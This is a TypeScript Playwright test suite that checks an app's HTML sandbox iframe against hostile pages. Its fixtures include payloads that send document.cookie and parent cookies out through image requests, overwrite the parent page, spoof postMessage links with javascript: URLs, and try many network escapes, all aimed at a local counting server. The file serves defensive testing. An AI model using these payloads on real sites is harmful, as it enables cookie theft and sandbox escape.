import { createSocket, type Socket } from 'node:dgram';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { devUrl, launch } from './browser.ts';
import { langs } from './flows.ts';

// A server that counts everything that reaches it: HTTP requests, TCP
// connections (preconnects included) and UDP datagrams (STUN of WebRTC).
let server: Server;
let udp: Socket;
let port = 0;
const counts = { requests: [] as string[], connections: 0, datagrams: 0 };

let browser: Browser;
beforeAll(async () => {
  server = createServer((req, res) => {
    counts.requests.push(req.url ?? '');
    res.setHeader('access-control-allow-origin', '*');
    res.end('hit');
  });
  server.on('connection', () => void counts.connections++);
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  port = (server.address() as AddressInfo).port;
  udp = createSocket('udp4');
  udp.on('message', () => void counts.datagrams++);
  await new Promise<void>((r) => udp.bind(port, '127.0.0.1', r));
  browser = await launch();
});
afterAll(async () => {
  await browser.close();
  udp.close();
  await new Promise((r) => server.close(r));
});

function reset(): void {
  counts.requests = [];
  counts.connections = 0;
  counts.datagrams = 0;
}

type Harness = { setup(lang: string, base: string): string | null; mount(html: string, scripts: boolean): void; unmount(): void; followed(): string[] };

async function harness(lang: string, on: Browser = browser): Promise<Page> {
  const page = await on.newPage({ viewport: { width: 400, height: 700 } });
  await page.goto(`${devUrl()}/motion.html`);
  // A text, so that the test runner does not rewrite the page's own import.
  await page.evaluate(`import('/e2e/sandbox_harness.tsx').then((m) => { window.__h = m; })`);
  await page.waitForFunction(() => (window as unknown as { __h?: Harness }).__h !== undefined);
  const policy = await page.evaluate(([l, b]) => (window as unknown as { __h: Harness }).__h.setup(l!, b!), [lang, 'https://app.velmo9.com/web-app/preview/']);
  expect(policy).toBe('frame-src https://app.velmo9.com/web-app/preview/');
  return page;
}

async function mount(page: Page, html: string, scripts: boolean): Promise<Frame> {
  await page.evaluate(([h, s]) => (window as unknown as { __h: Harness }).__h.mount(h as string, s as boolean), [html, scripts] as const);
  await page.waitForSelector(`[data-testid="sandbox"][data-ready="true"][data-scripts="${scripts}"]`);
  const handle = await page.$('[data-testid="sandbox-frame"]');
  const frame = await handle!.contentFrame();
  return frame!;
}

const T = () => `http://127.0.0.1:${port}`;

/**
 * A host name of its own for each case and mode: no name under it resolves, so
 * the browser's network log shows every lookup the page caused, by name.
 */
const trackerDomain = 'tracker.test';
let named = 'none';
const N = (label = 'h') => `http://${label}.${named}.${trackerDomain}`;

/** Pages that try every road out of the sandbox; each must leave the server untouched. */
const hostile = (): [string, string][] => [
  ['frame to a server', `<iframe src="${T()}/f1"></iframe><iframe src="${N()}/f2"></iframe><iframe src=" ${T()}/f3"></iframe><object data="${N('o')}/o"></object><embed src="${N('e')}/e">`],
  ['refresh to a named host', `<meta http-equiv="Refresh" content="0; url=${N()}/refresh"><meta http-equiv="x-dns-prefetch-control" content="on"><a href="${N('a')}/x">a</a>`],
  [
    'document.write of a frame',
    `<script>document.write('<iframe src="${T()}/dw"></iframe><iframe src="${N()}/dw2"></iframe><meta http-equiv="refresh" content="0;url=${T()}/dwr">'); document.write('<ifr'); document.write('ame src="${T()}/split"></iframe>');</script>`,
  ],
  [
    'hints added by script',
    `<script>for (const r of ['dns-prefetch', 'preconnect', 'prefetch', 'preload', 'modulepreload', 'prerender']) { const l = document.createElement('link'); l.rel = r; l.as = 'image'; l.href = '${N()}'.replace('//h.', '//' + r + '.') + '/'; document.head.appendChild(l); }
      const k = document.createElement('link'); k.href = '${T()}/late'; document.head.appendChild(k); k.relList.add('preconnect'); k.setAttribute('rel', 'prefetch'); k.rel = 'preload';
      const m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=${T()}/mref'; document.head.appendChild(m);
      document.body.insertAdjacentHTML('beforeend', '<link rel="preconnect" href="${N('adj')}"><iframe src="${T()}/adj"></iframe>');
      const d = document.createElement('div'); d.innerHTML = '<iframe src="${N('inner')}/i"></iframe>'; document.body.append(d);
      const f = document.createElement('iframe'); document.body.appendChild(f); f.src = '${T()}/later'; f.setAttribute('src', '${N('attr')}/a');
      const s = document.createElement('script'); s.type = 'speculationrules'; s.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: ['${T()}/spec'] }] }); document.head.appendChild(s);</script>`,
  ],
  ['speculation rules', `<script type="speculationrules">{"prerender": [{"source": "list", "urls": ["${T()}/spec-pr"]}], "prefetch": [{"source": "list", "urls": ["${N()}/spec-pf"]}]}</script><link rel="dns-prefetch" href="//${named}.${trackerDomain}">`],
  [
    "a child frame's constructors",
    `<script>const c = document.createElement('iframe'); document.body.appendChild(c); const W = c.contentWindow;
      const i = W.document.createElement('iframe'); i.src = '${T()}/child'; document.body.appendChild(i);
      const j = document.createElement('iframe'); document.body.appendChild(j); try { Object.getOwnPropertyDescriptor(W.HTMLIFrameElement.prototype, 'src').set.call(j, '${N('ctor')}/c'); } catch (e) {}
      try { W.Element.prototype.setAttribute.call(j, 'src', '${T()}/ctor2'); } catch (e) {}
      const l = W.document.createElement('link'); l.rel = 'preconnect'; l.href = '${N('wl')}'; document.head.appendChild(l);
      try { new W.RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }).createDataChannel('d'); } catch (e) {}
      try { W.document.write('<iframe src="${T()}/childwrite"></iframe>'); } catch (e) {}</script>`,
  ],
  ['nested page', `<iframe srcdoc="<meta http-equiv='refresh' content='0;url=${T()}/nested-refresh'><iframe src='${N('deep')}/d'></iframe><script>try { new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }).createDataChannel('d'); } catch (e) {} const f = document.createElement('iframe'); f.src = '${T()}/nested-script'; document.body.append(f);</script>"></iframe>`],
  ['fetch', `<script>fetch('${T()}/fetch').catch(() => {}); fetch('${T()}/fetch2', { mode: 'no-cors' }).catch(() => {});</script>`],
  ['XHR', `<script>try { const x = new XMLHttpRequest(); x.open('GET', '${T()}/xhr'); x.send(); } catch (e) {}</script>`],
  ['WebSocket', `<script>try { new WebSocket('ws://127.0.0.1:${port}/ws'); } catch (e) {} try { new WebSocketStream('ws://127.0.0.1:${port}/wss'); } catch (e) {}</script>`],
  ['EventSource', `<script>try { new EventSource('${T()}/sse'); } catch (e) {}</script>`],
  ['pictures', `<img src="${T()}/img.png"><div style="inline-size:20px;block-size:20px;background:url(${T()}/bg.png)"></div><svg><image href="${T()}/svgimg.png" width="10" height="10"/></svg><picture><source srcset="${T()}/src.png"><img src="data:,"></picture><video src="${T()}/v.mp4" autoplay></video><audio src="${T()}/a.mp3" autoplay></audio>`],
  ['styles', `<link rel="stylesheet" href="${T()}/s.css"><style>@import url(${T()}/i.css);</style>`],
  ['fonts', `<style>@font-face { font-family: X; src: url(${T()}/f.woff2); } body { font-family: X; }</style>text`],
  ['forms', `<form action="${T()}/form" method="post"><input name="a" value="1"><button id="b">go</button></form><script>try { document.forms[0].submit(); } catch (e) {} document.getElementById('b').click();</script>`],
  ['window.open', `<script>try { window.open('${T()}/open'); } catch (e) {}</script><a target="_blank" id="t" href="${T()}/blank">x</a><script>document.getElementById('t').click();</script>`],
  ['top.location', `<script>try { top.location = '${T()}/top'; } catch (e) {} try { parent.location.href = '${T()}/parent'; } catch (e) {}</script>`],
  ['self navigation', `<script>setTimeout(() => { location.href = '${T()}/self'; }, 10);</script>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${T()}/refresh">`],
  [
    'nested frames',
    `<iframe src="${T()}/frame"></iframe><object data="${T()}/obj"></object><embed src="${T()}/embed"><script>try { const f = document.createElement('iframe'); document.body.appendChild(f); f.contentWindow.fetch('${T()}/nested'); } catch (e) {} try { new window[0].RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }); } catch (e) {}</script>`,
  ],
  [
    'workers',
    `<script>try { new Worker('${T()}/w.js'); } catch (e) {} try { new SharedWorker('${T()}/sw.js'); } catch (e) {} try { new Worker(URL.createObjectURL(new Blob(["fetch('${T()}/blobworker')"]))); } catch (e) {} try { navigator.serviceWorker.register('${T()}/sw'); } catch (e) {}</script>`,
  ],
  ['cookies', `<script>try { document.cookie = 'stolen=1'; } catch (e) {} try { new Image().src = '${T()}/c?' + document.cookie; } catch (e) {}</script>`],
  ['parent.document', `<script>try { parent.document.body.innerHTML = 'PWNED'; } catch (e) {} try { parent.localStorage.setItem('pwned', '1'); } catch (e) {} try { new Image().src = '${T()}/p?' + parent.document.cookie; } catch (e) {}</script>`],
  ['spoofed messages', `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'javascript:alert(1)' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'data:text/html,x' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 42 }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'https://example.com/spoofed' }, '*'); const c = new MessageChannel(); parent.postMessage({ channel: 'velmo-sandbox-link' }, '*', [c.port2]); c.port1.postMessage('https://example.com/spoofed-port');</script>`],
  [
    'RTCPeerConnection',
    `<script>for (const C of [window.RTCPeerConnection, window.webkitRTCPeerConnection]) { try { const pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }); pc.createDataChannel('d'); pc.createOffer().then((o) => pc.setLocalDescription(o)); } catch (e) {} }</script>`,
  ],
  ['dns-prefetch', `<link rel="dns-prefetch" href="//127.0.0.1:${port}"><link rel="preconnect" href="${T()}"><link rel="prefetch" href="${T()}/prefetch"><link rel="prerender" href="${T()}/prerender"><link rel="preload" as="image" href="${T()}/preload"><link rel="modulepreload" href="${T()}/mp.js">`],
  ['a ping', `<a id="p" ping="${T()}/ping" href="https://example.com/pinged">pinged</a><script>document.getElementById('p').click();</script>`],
  [
    'other loads',
    `<base href="${T()}/base/"><img src="rel.png"><script src="${T()}/s.js"></script><script>try { navigator.sendBeacon('${T()}/beacon', 'x'); } catch (e) {} import('${T()}/m.js').catch(() => {}); try { eval("fetch('${T()}/eval')"); } catch (e) {}</script><link rel="manifest" href="${T()}/manifest"><link rel="icon" href="${T()}/icon">`,
  ],
];

/** Navigations that page scripts start, which the frame policy refuses only once the browser has warmed a socket for them. */
const navigations = new Set(['self navigation', 'top.location']);

function slug(name: string): string {
  return name.toLowerCase().replace(/[^a-z0-9]+/g, '-').replace(/^-|-$/g, '');
}

/** The tracker names the browser looked up, by the label of the case that caused them, from its network log. */
function lookups(logFile: string): Map<string, number> {
  const log = JSON.parse(readFileSync(logFile, 'utf8')) as { constants: { logEventTypes: Record<string, number> }; events: { type: number; params?: unknown }[] };
  const wanted = new Set(['HOST_RESOLVER_MANAGER_REQUEST', 'HOST_RESOLVER_DNS_TASK', 'HOST_RESOLVER_SYSTEM_TASK', 'DNS_TRANSACTION'].map((n) => log.constants.logEventTypes[n]));
  const found = new Map<string, number>();
  const pattern = new RegExp(`([a-z0-9-]+)\\.${trackerDomain.replace('.', '\\.')}`, 'g');
  for (const e of log.events) {
    if (!wanted.has(e.type) || e.params === undefined) continue;
    for (const m of JSON.stringify(e.params).matchAll(pattern)) found.set(m[1]!, (found.get(m[1]!) ?? 0) + 1);
  }
  return found;
}

describe('the HTML sandbox against hostile pages', () => {
  it('leaves a hit-counting server untouched and looks up no name, scripts on and off, and follows no link by itself', async () => {
    // A browser of its own, whose network log shows each name it looks up.
    const logDir = mkdtempSync(join(tmpdir(), 'velmo-netlog-'));
    const logFile = join(logDir, 'net.json');
    const logged = await launch([`--log-net-log=${logFile}`, '--net-log-capture-mode=Default']);
    const page = await harness('en', logged);
    const leaks: Record<string, unknown> = {};
    try {
      for (const scripts of [true, false]) {
        for (const name of hostile().map(([n]) => n)) {
          named = `${slug(name)}-${scripts ? 'on' : 'off'}`;
          const html = new Map(hostile()).get(name)!;
          reset();
          const frame = await mount(page, html, scripts);
          if (name === 'a ping') await frame.click('#p');
          // A page's ways out start as it loads and some only a while after (a peer's first try, a refresh): nothing marks
          // that none is left, so a real while is the window in which any would reach the counting server.
          await page.waitForTimeout(450);
          // Desktop Chromium warms a socket for a frame navigation that the page's frame policy then refuses; no request ever
          // follows on it. Everywhere else not even a connection may open.
          const connections = navigations.has(name) ? 0 : counts.connections;
          if (counts.requests.length + connections + counts.datagrams > 0) leaks[`${name} (scripts ${scripts ? 'on' : 'off'})`] = { ...counts };
        }
      }
      // Only the person's own click on the pinged link reached the app, once per mode; no page script's click or spoofed message did.
      expect(await page.evaluate(() => (window as unknown as { __h: Harness }).__h.followed())).toEqual(['https://example.com/pinged', 'https://example.com/pinged']);
      expect(await page.evaluate(() => [document.body.innerHTML.includes('PWNED'), localStorage.getItem('pwned'), document.cookie.includes('stolen')])).toEqual([false, null, false]);
      // The measure itself: a picture of the app's own page that names a tracker host is looked up.
      named = 'control';
      // Its name is looked up before the picture fails to come.
      await page.evaluate(
        (src) =>
          new Promise<void>((done) => {
            const img = document.createElement('img');
            img.onerror = img.onload = () => done();
            img.src = src;
            document.body.append(img);
          }),
        `${N()}/control.png`,
      );
    } finally {
      await page.close();
      await logged.close();
    }
    const looked = lookups(logFile);
    rmSync(logDir, { recursive: true, force: true });
    expect(looked.get('control') ?? 0).toBeGreaterThan(0);
    looked.delete('control');
    // Pages that navigate themselves are refused before any request; their warmed socket aside, no case may cause a lookup.
    for (const name of navigations) for (const mode of ['on', 'off']) looked.delete(`${slug(name)}-${mode}`);
    expect({ leaks, lookups: Object.fromEntries(looked) }).toEqual({ leaks: {}, lookups: {} });
  });
});

describe.each(langs)('the HTML sandbox (%s)', (lang) => {
  it('keeps page storage in memory within its quota, runs no page script while static, and hands links over', async () => {
    const page = await harness(lang);
    try {
      const running = await mount(
        page,
        `<a id="go" href="https://example.com/x?y=1">go</a><script>
          const out = [typeof RTCPeerConnection, typeof WebSocket, localStorage.length, sessionStorage.length];
          for (let i = 0; i < 64; i++) localStorage.setItem('k' + i, 'v');
          try { localStorage.setItem('k64', 'v'); out.push('no quota'); } catch (e) { out.push(e.name); }
          localStorage.clear();
          try { localStorage.setItem('big', 'x'.repeat(140000)); out.push('no quota'); } catch (e) { out.push(e.name); }
          sessionStorage.setItem('s', '1');
          out.push(localStorage.length, sessionStorage.length);
          document.title = JSON.stringify(out);
        </script>`,
        true,
      );
      expect(JSON.parse(await running.evaluate(() => document.title))).toEqual(['undefined', 'undefined', 0, 0, 'QuotaExceededError', 'QuotaExceededError', 0, 1]);
      await running.click('#go');
      await page.waitForFunction(() => (window as unknown as { __h: Harness }).__h.followed().length === 1);
      expect(running.url()).toBe('about:srcdoc');

      const still = await mount(page, `<script>document.title = 'ran';</script><p onclick="document.title='clicked'" id="p">p</p>`, false);
      await still.click('#p');
      expect(await still.evaluate(() => document.title)).toBe('');

      // A frame that is not the sandbox cannot post a link in its name.
      // The sandbox hears a message in the same task as any other listener: one task after the test's own has heard it, whatever it does with it is done.
      await page.evaluate(
        () =>
          new Promise<void>((done) => {
            const f = document.createElement('iframe');
            const heard = (e: MessageEvent) => {
              if (e.source !== f.contentWindow) return;
              window.removeEventListener('message', heard);
              setTimeout(done, 0);
            };
            window.addEventListener('message', heard);
            f.setAttribute('sandbox', 'allow-scripts');
            f.srcdoc = `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'https://example.com/foreign' }, '*');</script>`;
            document.body.appendChild(f);
          }),
      );
      expect(await page.evaluate(() => (window as unknown as { __h: Harness }).__h.followed())).toEqual(['https://example.com/x?y=1']);
    } finally {
      await page.close();
    }
  });

  it('turns scripts off for good and empties the page when the app leaves the foreground', async () => {
    const page = await harness(lang);
    try {
      await mount(page, `<p id="alive">alive</p><script>setInterval(() => { document.title = String(Date.now()); }, 20);</script>`, true);
      await page.evaluate(() => {
        Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => 'hidden' });
        document.dispatchEvent(new Event('visibilitychange'));
      });
      await page.waitForFunction(() => {
        const f = document.querySelector<HTMLIFrameElement>('[data-testid="sandbox-frame"]');
        return f !== null && !f.srcdoc.includes('alive');
      });
      const frame = await (await page.$('[data-testid="sandbox-frame"]'))!.contentFrame();
      // The frame's new, empty page replaces the running one once it loads; a page still running would keep writing its title.
      await expect.poll(() => frame!.evaluate(() => [document.body.innerHTML, document.title])).toEqual(['', '']);

      // A page asked to run while the app is in the background never loads.
      await page.evaluate(() => (window as unknown as { __h: Harness }).__h.mount('<p id="late">late</p><script>document.title = "ran"</script>', true));
      // A refused page leaves no mark to wait for: a while must pass with no frame holding it.
      await page.waitForTimeout(300);
      expect(await page.$$eval('[data-testid="sandbox-frame"]', (fs) => fs.map((f) => (f as HTMLIFrameElement).srcdoc.includes('late')))).not.toContain(true);
    } finally {
      await page.close();
    }
  });
});
